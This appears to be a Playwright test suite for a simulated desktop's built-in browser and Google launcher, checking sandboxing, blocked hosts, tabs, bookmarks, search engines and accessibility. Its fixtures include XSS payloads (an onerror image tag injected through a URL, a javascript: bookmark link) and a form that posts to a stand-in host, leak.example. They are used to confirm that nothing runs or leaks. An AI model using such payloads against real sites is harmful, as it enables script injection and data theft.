// Tavorin Browser and the Google & Chrome launcher on the real desktop page. Outside hosts are
// answered by a stand-in page, and every request to one is recorded.
import { test, expect } from '../support/fixtures.ts';
import type { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import AxeBuilder from '@axe-core/playwright';
import { launch, seedMap, win } from '../support/desk.ts';

test.use({ viewport: { width: 1280, height: 800 } });

const GOOGLE_Q = 'https://www.google.com/search?igu=1&q=';

/** The desktop with its own apps; outside requests get a stand-in page and are listed. */
async function openBare(page: Page): Promise<string[]> {
  const outside: string[] = [];
  const own = new URL(process.env.BASE_URL!).host;
  await page.context().route(u => u.host !== own && /^https?:$/.test(u.protocol), route => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Outside</title><p>Outside page</p>' });
  });
  await page.addInitScript(() => { if (window === window.top) localStorage.setItem('zt-fen-welcomed', 'true'); });
  await page.goto('/fenlow/desktop/');
  await page.waitForFunction(() => !!window.Tavorin?.desk?.apps?.browser && document.readyState === 'complete');
  return outside;
}

/** Opens the browser (optionally on an argument) and gives its window. */
async function openBrowser(page: Page, arg?: string) {
  const wid = (await launch(page, 'browser', arg))!;
  expect(wid).toBeTruthy();
  return win(page, wid);
}

const toast = (page: Page) => page.locator('#zt-toast');

test.describe('Tavorin Browser', () => {
  test('a virtual HTML file shows in a frame with an empty sandbox, and nothing of it runs or leaves', async ({ page, errors }) => {
    await seedMap(page, {
      '/': { t: 'd' }, '/Documents': { t: 'd' },
      '/Documents/trap page (2).html': { t: 'f', m: 1, c: '<h1>Trap file</h1><script>top.flag = 1</script>' +
        '<img src="data:image/png;base64,AAAA" onerror="top.flag = 2"><form action="https://leak.example/f"><input name="a" value="1"><button id="go">Send</button></form>' },
    });
    const outside = await openBare(page);
    // Opening the file as File Explorer does hands it to the browser.
    await page.evaluate(() => window.Tavorin.desk.openFile('/Documents/trap page (2).html'));
    const w = win(page, await page.evaluate(() => window.Tavorin.desk.windows().find(x => x.app === 'browser')!.wid));
    const frame = w.locator('iframe.wb-frame');
    await expect(frame).toHaveAttribute('sandbox', '');
    await expect(frame).toHaveAttribute('title', 'trap page (2).html');
    expect(await frame.getAttribute('src')).toBeNull();
    const inner = w.frameLocator('iframe.wb-frame');
    await expect(inner.locator('h1')).toHaveText('Trap file');
    await inner.locator('#go').click();
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { flag?: number }).flag)).toBeUndefined();
    expect(outside).toEqual([]);
    await expect(w.locator('.wb-note')).toBeHidden();
    await expect(w.locator('.wb-tab.on')).toHaveText('trap page (2).html');
    expect(await page.evaluate(() => window.Tavorin.desk.windows().find(x => x.app === 'browser')!.title)).toBe('trap page (2).html - Tavorin Browser');
    expect(errors.filter(e => !/sandbox/i.test(e))).toEqual([]);
  });

  test('a site page loads framed with the sandbox tokens; an outside host shows the note; a listed host the blocked page, escaped', async ({ page, errors }) => {
    const outside = await openBare(page);
    const w = await openBrowser(page, '/ai/');
    const frame = w.locator('iframe.wb-frame');
    await expect(frame).toHaveAttribute('src', '/ai/');
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms allow-popups allow-popups-to-escape-sandbox allow-downloads');
    await expect(frame).toHaveAttribute('referrerpolicy', 'strict-origin-when-cross-origin');
    await expect(w.frameLocator('iframe.wb-frame').locator('body')).not.toBeEmpty();
    await expect(w.locator('.wb-note')).toBeHidden();
    await expect(w.locator('.wb-tab.on')).toContainText('Tavorin Zivo');
    // The root is a folder of the file system too; as the site's home page it keeps the site's title.
    await w.getByRole('button', { name: 'Home', exact: true }).click();
    await w.locator('.wb-tile', { hasText: 'Home' }).click();
    await expect(frame).toHaveAttribute('src', '/');
    await expect(w.locator('.wb-tab.on')).toHaveText('Tavorin Zivo');

    const url = w.getByLabel('Address and search bar');
    await url.fill('example.org/page');
    await url.press('Enter');
    await expect(frame).toHaveAttribute('src', 'https://example.org/page');
    await expect(w.locator('.wb-note')).toBeVisible();
    await expect(w.frameLocator('iframe.wb-frame').locator('p')).toHaveText('Outside page');
    await expect(w.locator('.wb-lock')).not.toHaveClass(/bad/);

    const hostile = 'http://www.facebook.com/"><img src=x onerror="top.hit=1">';
    await url.fill(hostile);
    await url.press('Enter');
    await expect(w.locator('.wb-blocked h2')).toHaveText('facebook.com opens in Chrome');
    await expect(w.locator('.wb-blocked .wb-small')).toHaveText(hostile);
    await expect(w.locator('.wb-view img')).toHaveCount(0);
    await expect(w.locator('.wb-lock')).toHaveClass(/bad/);
    await expect(w.locator('.wb-note')).toBeHidden();
    await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
    await w.getByRole('button', { name: 'Copy link' }).click();
    await expect(page.locator('#zt-toast')).toHaveText('Link copied');
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(hostile);
    expect(await page.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined();

    // The short-link host and a two-slash text: neither is framed; the latter is a search, not a site path.
    await url.fill('https://youtu.be/abc');
    await url.press('Enter');
    await expect(w.locator('.wb-blocked h2')).toHaveText('youtu.be opens in Chrome');
    await url.fill('//evil.example/x');
    await url.press('Enter');
    await expect(frame).toHaveAttribute('src', GOOGLE_Q + encodeURIComponent('//evil.example/x'));
    await expect(w.locator('.wb-tab.on')).toContainText('//evil.example/x - Google Search');
    // Submitting the shown Google address unchanged leaves the frame parameter behind: blocked.
    await url.press('Enter');
    await expect(w.locator('.wb-blocked h2')).toHaveText('google.com opens in Chrome');
    expect(outside.every(u => /^https:\/\/(example\.org|www\.google\.com)\//.test(u))).toBe(true);
    expect(errors).toEqual([]);
  });

  test('tabs: Back, Forward and a new address drop forward entries; onArg opens a tab; Ctrl+T, Ctrl+L and Ctrl+W', async ({ page, errors }) => {
    await openBare(page);
    const w = await openBrowser(page);
    const url = w.getByLabel('Address and search bar');
    const frame = w.locator('iframe.wb-frame');
    await expect(w.locator('.wb-ntp')).toBeVisible();
    for (const a of ['a.example', 'b.example', 'c.example']) {
      await url.fill(a);
      await url.press('Enter');
      await expect(frame).toHaveAttribute('src', 'https://' + a);
    }
    const back = w.getByRole('button', { name: 'Back', exact: true }), fwd = w.getByRole('button', { name: 'Forward', exact: true });
    await back.click();
    await back.click();
    await expect(frame).toHaveAttribute('src', 'https://a.example');
    await fwd.click();
    await expect(frame).toHaveAttribute('src', 'https://b.example');
    await url.fill('d.example');
    await url.press('Enter');
    await fwd.click();
    await expect(frame).toHaveAttribute('src', 'https://d.example');
    await back.click();
    await expect(frame).toHaveAttribute('src', 'https://b.example');
    await back.click();
    await expect(frame).toHaveAttribute('src', 'https://a.example');
    await back.click();
    await expect(w.locator('.wb-ntp')).toBeVisible();
    await back.click();
    await expect(w.locator('.wb-ntp')).toBeVisible();

    // A second launch with an argument opens a tab in the same window.
    await launch(page, 'browser', 'hello world');
    await expect(w.locator('.wb-tab')).toHaveCount(2);
    await expect(frame).toHaveAttribute('src', GOOGLE_Q + 'hello%20world');
    expect(await page.evaluate(() => window.Tavorin.desk.windows().filter(x => x.app === 'browser').length)).toBe(1);

    await w.locator('.dk-body').focus();
    await page.keyboard.press('Control+T');
    await expect(w.locator('.wb-tab')).toHaveCount(3);
    await expect(w.locator('.wb-tab.on')).toContainText('New tab');
    // On a wide page the new-tab page's search field takes the focus.
    await expect(w.getByLabel('Search Google')).toBeFocused();
    await page.keyboard.press('Control+l');
    await expect(url).toBeFocused();
    // Closing the active last tab activates the one before it.
    await page.keyboard.press('Control+w');
    await expect(w.locator('.wb-tab')).toHaveCount(2);
    await expect(frame).toHaveAttribute('src', GOOGLE_Q + 'hello%20world');
    await w.locator('.wb-tab').first().getByRole('button', { name: 'Close tab' }).click();
    await expect(w.locator('.wb-tab')).toHaveCount(1);
    await w.locator('.dk-body').focus();
    await page.keyboard.press('Control+W');
    await expect(w).toHaveCount(0);
    expect(await page.evaluate(() => window.Tavorin.desk.windows().length)).toBe(0);
    expect(errors).toEqual([]);
  });

  test('history keeps the 200 newest; the panel lists 60 and clears; the star adds then removes; bookmarks import', async ({ page, errors }) => {
    await openBare(page);
    await page.evaluate(() => {
      localStorage.setItem('zt-fen-history', JSON.stringify(Array.from({ length: 199 }, (_, i) => ({ u: `https://old${i}.example/`, t: `Old ${i}`, at: 1000 + i }))));
      localStorage.setItem('zt-fen-bookmarks', '{"not":"a list"}');
    });
    const w = await openBrowser(page, 'one.example');
    const url = w.getByLabel('Address and search bar');
    await url.fill('two.example');
    await url.press('Enter');
    const hist = await page.evaluate(() => JSON.parse(localStorage.getItem('zt-fen-history')!) as Array<{ u: string; t: string }>);
    expect(hist).toHaveLength(200);
    expect(hist.slice(0, 2).map(h => h.u)).toEqual(['https://two.example', 'https://one.example']);
    expect(hist[0]!.t).toBe('two.example');
    expect(hist[199]!.u).toBe('https://old197.example/');

    // Three defaults shown; the first change writes them with it.
    await expect(w.locator('.wb-bar .wb-bm')).toHaveText(['Tavorin Zivo', 'Google', 'Wikipedia', 'Google apps']);
    expect(await page.evaluate(() => localStorage.getItem('zt-fen-bookmarks'))).toBe('{"not":"a list"}');
    const star = w.getByRole('button', { name: 'Bookmark this page' });
    await star.click();
    await expect(toast(page)).toHaveText('Bookmarked');
    await expect(w.locator('.wb-bar .wb-bm')).toHaveText(['Tavorin Zivo', 'Google', 'Wikipedia', 'two.example', 'Google apps']);
    await star.click();
    await expect(toast(page)).toHaveText('Bookmark removed');
    expect((await page.evaluate(() => JSON.parse(localStorage.getItem('zt-fen-bookmarks')!) as Array<{ t: string }>)).map(b => b.t))
      .toEqual(['Tavorin Zivo', 'Google', 'Wikipedia']);
    await w.getByRole('button', { name: 'Home', exact: true }).click();
    await star.click();
    await expect(w.locator('.wb-bar .wb-bm')).toHaveCount(4);

    await w.getByRole('button', { name: 'Bookmarks & history' }).click();
    const side = w.locator('.wb-side');
    await expect(side).toBeVisible();
    await expect(side.locator('.wb-hist')).toHaveCount(60);
    await expect(side.locator('.wb-hist').first()).toContainText('two.example');
    await expect(side.locator('.wb-hist').first()).toContainText('Just now');

    // Import a bookmark page: 13 new links (one a duplicate, one not on the web) and a count toast.
    const links = Array.from({ length: 13 }, (_, i) => `<DT><A HREF="https://m${i}.example/">Mark &lt;${i}&gt;</A>`).join('\n');
    const file = `<DL><p>${links}<DT><A HREF="https://m0.example/">Again</A><DT><A HREF="javascript:alert(1)">Bad</A></DL>`;
    await side.getByLabel('Import from Chrome').setInputFiles({ name: 'bookmarks.html', mimeType: 'text/html', buffer: Buffer.from(file) });
    await expect(toast(page)).toHaveText('Imported 13 bookmarks');
    await expect(side.locator('[data-delbm]')).toHaveCount(16);
    await expect(side.locator('.wb-row').nth(3)).toContainText('Mark <0>');
    await expect(w.locator('.wb-bar .wb-bm')).toHaveCount(13);
    await side.getByLabel('Import from Chrome').setInputFiles({ name: 'bookmarks.html', mimeType: 'text/html', buffer: Buffer.from(file) });
    await expect(toast(page)).toHaveText('Imported 0 bookmarks');
    await side.locator('[data-delbm]').first().click();
    await expect(side.locator('[data-delbm]')).toHaveCount(15);
    await expect(w.locator('.wb-bar .wb-bm').first()).toHaveText('Google');

    await side.getByRole('button', { name: 'Clear' }).click();
    await expect(side).toContainText('No history yet');
    expect(await page.evaluate(() => localStorage.getItem('zt-fen-history'))).toBe('[]');
    await side.getByRole('button', { name: 'Close', exact: true }).click();
    await expect(side).toBeHidden();
    expect(errors).toEqual([]);
  });

  test('Export hands the bookmark file to the download; importing it back adds nothing', async ({ page, errors }) => {
    await openBare(page);
    const marks = [{ t: 'Fish & <chips> "best"', u: 'https://a.example/?x=1&y="2"' }, { t: 'Plain', u: 'http://c.example/' }];
    await page.evaluate(m => localStorage.setItem('zt-fen-bookmarks', JSON.stringify(m)), marks);
    const w = await openBrowser(page);
    await w.getByRole('button', { name: 'Bookmarks & history' }).click();
    const side = w.locator('.wb-side');
    const download = page.waitForEvent('download');
    await side.getByRole('button', { name: 'Export' }).click();
    const file = await download;
    expect(file.suggestedFilename()).toBe('tavorin-bookmarks.html');
    const text = readFileSync((await file.path())!, 'utf8');
    expect(text.startsWith('<!DOCTYPE NETSCAPE-Bookmark-file-1>\n')).toBe(true);
    expect(text).toContain('HREF="https://a.example/?x=1&amp;y=&quot;2&quot;"');
    expect(text).toContain('>Fish &amp; &lt;chips&gt; &quot;best&quot;</A>\n');
    await side.getByLabel('Import from Chrome').setInputFiles({ name: 'tavorin-bookmarks.html', mimeType: 'text/html', buffer: Buffer.from(text) });
    await expect(toast(page)).toHaveText('Imported 0 bookmarks');
    expect(await page.evaluate(() => JSON.parse(localStorage.getItem('zt-fen-bookmarks')!))).toEqual(marks);
    expect(errors).toEqual([]);
  });

  test('the engine selector sets the desktop engine and follows Settings; the address bar searches with it', async ({ page, errors }) => {
    await openBare(page);
    const w = await openBrowser(page);
    const eng = w.getByLabel('Search engine');
    await expect(eng).toHaveValue('google');
    await eng.selectOption('duckduckgo');
    await expect(toast(page)).toHaveText('DuckDuckGo is now your default search engine');
    expect(await page.evaluate(() => JSON.parse(localStorage.getItem('zt-fen-settings')!).engine)).toBe('duckduckgo');
    await page.evaluate(() => { window.Tavorin.desk.settings.engine = 'bing'; window.Tavorin.desk.apply(); });
    await expect(eng).toHaveValue('bing');
    const url = w.getByLabel('Address and search bar');
    await url.fill('two words');
    await url.press('Enter');
    await expect(w.locator('.wb-blocked h2')).toHaveText('bing.com opens in Chrome');
    await expect(url).not.toBeFocused();
    await expect(url).toHaveValue('https://www.bing.com/search?q=two%20words');
    // The new-tab page's box always searches Google.
    await w.getByRole('button', { name: 'Google apps' }).click();
    await w.getByLabel('Search Google').fill('cats');
    await w.getByRole('button', { name: 'Search', exact: true }).click();
    await expect(w.locator('iframe.wb-frame')).toHaveAttribute('src', GOOGLE_Q + 'cats');
    // After the window closed, its listeners do nothing.
    await w.getByRole('button', { name: 'Close', exact: true }).click();
    await page.evaluate(() => { window.Tavorin.desk.settings.engine = 'google'; window.Tavorin.desk.apply(); window.Tavorin.desk.emit('bookmarks'); });
    expect(errors).toEqual([]);
  });

  test('open outside: a new tab without an opener and no toast; a refused pop-up shows the toast', async ({ page, errors }) => {
    await openBare(page);
    const w = await openBrowser(page, 'https://www.youtube.com/watch?v=1');
    await expect(w.locator('.wb-blocked')).toBeVisible();
    const popup = page.waitForEvent('popup');
    await w.locator('.wb-blocked').getByRole('button', { name: 'Open in Chrome / new tab' }).click();
    const tab = await popup;
    await tab.waitForLoadState();
    expect(tab.url()).toBe('https://www.youtube.com/watch?v=1');
    expect(await tab.evaluate(() => window.opener)).toBeNull();
    await page.waitForTimeout(200);
    await expect(toast(page)).not.toHaveText('Allow pop-ups to open new tabs');
    // Google Maps through the new-tab page's tile, then out without its frame parameter.
    await w.getByRole('button', { name: 'Home', exact: true }).click();
    page.once('dialog', d => { expect(d.message()).toBe('Search Google Maps for'); expect(d.defaultValue()).toBe('Lahore'); void d.accept('Multan'); });
    await w.getByRole('button', { name: 'Google Maps' }).click();
    await expect(w.locator('iframe.wb-frame')).toHaveAttribute('src', 'https://www.google.com/maps?output=embed&q=Multan');
    const popup2 = page.waitForEvent('popup');
    await w.getByRole('button', { name: 'Open in Chrome', exact: true }).click();
    expect((await popup2).url()).toBe('https://www.google.com/maps?q=Multan');

    await page.evaluate(() => { window.open = () => null; });
    await page.evaluate(() => window.Tavorin.desk.openExternal('https://example.com/'));
    await expect(toast(page)).toHaveText('Allow pop-ups to open new tabs');
    expect(errors).toEqual([]);
  });
});

test.describe('Google & Chrome', () => {
  test('search, the apps grid, the Maps question and the cards', async ({ page, errors }) => {
    await openBare(page);
    const gid = (await launch(page, 'google'))!;
    const g = win(page, gid);
    await expect(g.locator('.wg-card b')).toHaveText(['Google Chrome detected', 'Tavorin Zivo 2026 offline installers', 'Default engine: Google', 'Bring your Chrome bookmarks']);
    await expect(g.getByRole('link', { name: 'Get installers' })).toHaveAttribute('rel', 'noopener');
    await expect(g.getByRole('link', { name: 'Get installers' })).toHaveAttribute('href', '/downloads/#native');
    await expect(g.locator('[data-install]')).toHaveText('Install as Chrome app');

    await page.evaluate(() => { window.Tavorin.desk.settings.engine = 'bing'; window.Tavorin.desk.apply(); });
    await g.getByLabel('Search Google').fill('tea & cake');
    await g.getByRole('button', { name: 'Search', exact: true }).click();
    const b = win(page, await page.evaluate(() => window.Tavorin.desk.windows().find(x => x.app === 'browser')!.wid));
    await expect(b.locator('iframe.wb-frame')).toHaveAttribute('src', GOOGLE_Q + 'tea%20%26%20cake');

    // Gmail leaves the desktop; Maps cancelled searches for Pakistan in the browser.
    const front = () => page.evaluate(id => window.Tavorin.desk.focus(id), gid);
    await front();
    const popup = page.waitForEvent('popup');
    await g.getByRole('button', { name: 'Gmail' }).click();
    expect((await popup).url()).toBe('https://mail.google.com/');
    page.once('dialog', d => { expect(d.defaultValue()).toBe('Karachi'); void d.dismiss(); });
    await g.getByRole('button', { name: 'Google Maps' }).click();
    await expect(b.locator('.wb-tab')).toHaveCount(2);
    await expect(b.locator('iframe.wb-frame')).toHaveAttribute('src', 'https://www.google.com/maps?output=embed&q=Pakistan');
    await front();

    await g.getByRole('button', { name: 'Use Google' }).click();
    await expect(toast(page)).toHaveText('Google is now your default search engine');
    await expect(g.locator('.wg-card b').nth(2)).toHaveText('Default engine: Google');
    await expect(b.getByLabel('Search engine')).toHaveValue('google');

    // Open bookmarks opens the browser's panel, and closes it when it was open.
    await g.getByRole('button', { name: 'Open bookmarks' }).click();
    await expect(b.locator('.wb-side')).toBeVisible();
    await front();
    await g.getByRole('button', { name: 'Open bookmarks' }).click();
    await expect(b.locator('.wb-side')).toBeHidden();
    expect(errors).toEqual([]);
  });
});

test.describe('accessibility', () => {
  for (const theme of ['light', 'dark'] as const) {
    test(`new-tab page, side panel, blocked page and launcher in the ${theme} theme`, async ({ page }) => {
      await openBare(page);
      await page.evaluate(t => window.Tavorin.desk.theme(t), theme);
      const scan = async (sel: string) => {
        const r = await new AxeBuilder({ page }).include(sel).analyze();
        expect(r.violations.map(v => `${v.id}: ${v.nodes.map(n => n.target.join(" ") + " " + n.failureSummary).join(", ")}`)).toEqual([]);
      };
      const w = await openBrowser(page);
      await expect(w.locator('.wb-ntp')).toBeVisible();
      await scan('.wb');
      await w.getByRole('button', { name: 'Bookmarks & history' }).click();
      await scan('.wb-side');
      await w.getByRole('button', { name: 'Bookmarks & history' }).click();
      await launch(page, 'browser', 'https://github.com/x');
      await expect(w.locator('.wb-blocked')).toBeVisible();
      await scan('.wb');
      const g = win(page, (await launch(page, 'google'))!);
      await expect(g.locator('.wg')).toBeVisible();
      await scan('.wg');
    });
  }
});
